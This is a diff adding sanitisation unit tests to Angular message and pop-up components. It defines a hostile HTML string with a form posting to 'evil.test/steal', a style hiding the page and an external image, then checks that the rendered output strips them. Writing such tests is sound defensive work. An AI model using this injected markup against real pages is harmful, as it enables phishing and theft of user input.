@@ -30,6 +30,15 @@ class MessageHost {
   open$: BehaviorSubject<boolean> | null = new BehaviorSubject(true);
 }
 
+/** Server markup that posts, restyles or loads from another host. */
+const HOSTILE_MARKUP =
+  'Ошибка <form action="http://evil.test/steal"><input name="p"><button>Send</button></form>' +
+  '<style>body { display: none }</style><img src="http://evil.test/p.png">';
+
+/** What of that is still drawn. */
+const activeParts = (root: Element) =>
+  [...root.querySelectorAll('form, input, button, style, img')].map((node) => node.localName);
+
 beforeEach(() =>
   TestBed.configureTestingModule({
     providers: [
@@ -58,6 +67,16 @@ describe('ko-ui-message', () => {
     expect(text.innerHTML).not.toContain('onerror');
     expect(text.innerHTML).not.toContain('script');
     expect(text.textContent).toContain('Body');
+  });
+
+  it('keeps no form, style or foreign image of server texts in the titles and the text', () => {
+    const { root } = message((host) => {
+      host.title = [HOSTILE_MARKUP];
+      host.text = HOSTILE_MARKUP;
+    });
+    const content = root.querySelector('.message__content')!;
+    expect(activeParts(content)).toEqual([]);
+    expect(content.querySelector('.message__text')?.textContent).toBe('Ошибка Send');
   });
 
   it.each([
@@ -170,6 +189,17 @@ describe('ko-ui-message-pop-up', () => {
     close.click();
     expect(controller.isFixed).toBe(false);
     expect(render()).toBeNull();
+  });
+
+  it('keeps no form, style or foreign image of server texts', () => {
+    const { controller, render } = popUp((host) => {
+      host.title = [HOSTILE_MARKUP];
+      host.text = HOSTILE_MARKUP;
+    });
+    controller.iconHover(true);
+    const box = render()!;
+    expect(activeParts(box.querySelector('.message-pop-up__scroll-container')!)).toEqual([]);
+    expect(activeParts(box.querySelector('.message-pop-up__title')!)).toEqual([]);
   });
 
   it('draws nothing without titles and text, even while pinned', () => {
